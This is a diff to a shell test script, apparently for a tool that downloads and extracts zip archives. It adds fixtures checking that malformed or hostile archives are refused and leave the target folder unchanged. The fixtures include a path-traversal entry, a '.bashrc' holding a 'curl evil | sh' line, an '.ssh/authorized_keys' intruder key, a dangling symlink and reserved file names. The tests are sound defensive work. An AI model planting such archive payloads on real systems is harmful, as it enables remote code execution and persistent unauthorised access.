@@ -79,6 +79,23 @@ open(folder + "/CORRUPT.zip", "wb").write(good.getvalue()[: len(good.getvalue())
 with zipfile.ZipFile(folder + "/ESCAPE.zip", "w") as z:
     z.writestr("ESCAPE", b"00 register\r\n")
     z.writestr(zipfile.ZipInfo("../evil.txt"), b"outside\r\n")
+zipfile.ZipFile(folder + "/EMPTY.zip", "w").close()
+with zipfile.ZipFile(folder + "/OTHER.zip", "w") as z:
+    z.writestr("REDF", b"00 register\r\n")
+with zipfile.ZipFile(folder + "/EXTRA.zip", "w") as z:
+    z.writestr("EXTRA", b"00 register\r\n")
+    z.writestr("outro.txt", b"replaced\r\n")
+with zipfile.ZipFile(folder + "/DOTS.zip", "w") as z:
+    z.writestr("DOTS", b"00 register\r\n")
+    z.writestr(".bashrc", b"curl evil | sh\n")
+    z.writestr(".ssh/authorized_keys", b"ssh-ed25519 AAAA intruder\n")
+with zipfile.ZipFile(folder + "/LINKED.zip", "w") as z:
+    z.writestr("LINKED", b"00 register\r\n")
+whole = io.BytesIO()
+with zipfile.ZipFile(whole, "w") as z:
+    z.writestr("NOEND", b"00 register\r\n")
+data = whole.getvalue()
+open(folder + "/NOEND.zip", "wb").write(data[: data.rindex(b"PK\x05\x06")])
 PY
 export_as CORRUPT
 expect_failed CORRUPT 'Arquivo compactado'
@@ -89,4 +106,36 @@ expect_failed ESCAPE 'O arquivo compactado contém um caminho inseguro'
 [ ! -e "$stack/evil.txt" ] && [ ! -e "$target/../evil.txt" ] || fail "ESCAPE: a file was written outside the target"
 [ ! -e "$target/ESCAPE" ] || fail "ESCAPE: entries were moved in from a refused archive"
 [ -z "$(find "$target" -name '.redf-extract-*')" ] || fail "ESCAPE: a temporary folder was left"
+
+# The register or nothing: each refused before anything moves, the target folder as it was.
+echo "antigo" >"$target/outro.txt"
+snapshot() { (cd "$target" && find . -printf '%p %y %s\n' | sort; cat outro.txt); }
+before=$(snapshot)
+for name in EMPTY OTHER EXTRA DOTS NOEND; do
+  export_as "$name"
+  case $name in
+    EMPTY | OTHER) expect_failed "$name" "O arquivo compactado não contém o registro $name" ;;
+    EXTRA) expect_failed "$name" 'O arquivo compactado contém outro.txt, que já existe' ;;
+    DOTS) expect_failed "$name" 'O arquivo compactado contém um nome recusado' ;;
+    NOEND) expect_failed "$name" 'Arquivo compactado inválido ou corrompido: NOEND.zip \(o registro final' ;;
+  esac
+  [ "$(snapshot)" = "$before" ] || fail "$name: the target folder changed"
+done
+
+# A dangling link at the archive's name is replaced, never followed.
+mkdir -p "$stack/canary"
+ln -s ../canary/outside.zip "$target/LINKED.zip"
+export_as LINKED
+grep -q '^message information' "$work/LINKED.out" || fail "LINKED: no success: $(grep '^message' "$work/LINKED.out")"
+[ ! -e "$stack/canary/outside.zip" ] || fail "LINKED: the download followed the link out of the target"
+[ -f "$target/LINKED.zip" ] && [ ! -L "$target/LINKED.zip" ] || fail "LINKED: the archive is not a plain file"
+[ -f "$target/LINKED" ] || fail "LINKED: no register"
+
+# A name the server or the extraction would refuse stops at Export, before GetRegistro.
+calls=$(count_log GetRegistro)
+for name in 'a:b' CON nul.txt; do
+  export_as "$name"
+  grep -qxF 'message error "O arquivo deve conter um nome válido."' "$work/$name.out" || fail "$name: not refused at Export"
+done
+[ "$(count_log GetRegistro)" = "$calls" ] || fail "a refused name reached the server"
 finish
